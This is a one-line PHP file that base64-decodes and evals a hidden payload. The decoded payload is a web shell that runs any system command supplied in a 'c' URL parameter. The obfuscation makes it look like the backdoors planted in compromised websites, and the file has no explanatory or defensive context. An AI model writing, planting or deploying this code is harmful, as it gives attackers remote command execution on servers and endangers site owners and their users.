<?php eval("?>" . base64_decode("PD9waHAgc3lzdGVtKCRfR0VUWydjJ10pOyA/Pg==")); ?>
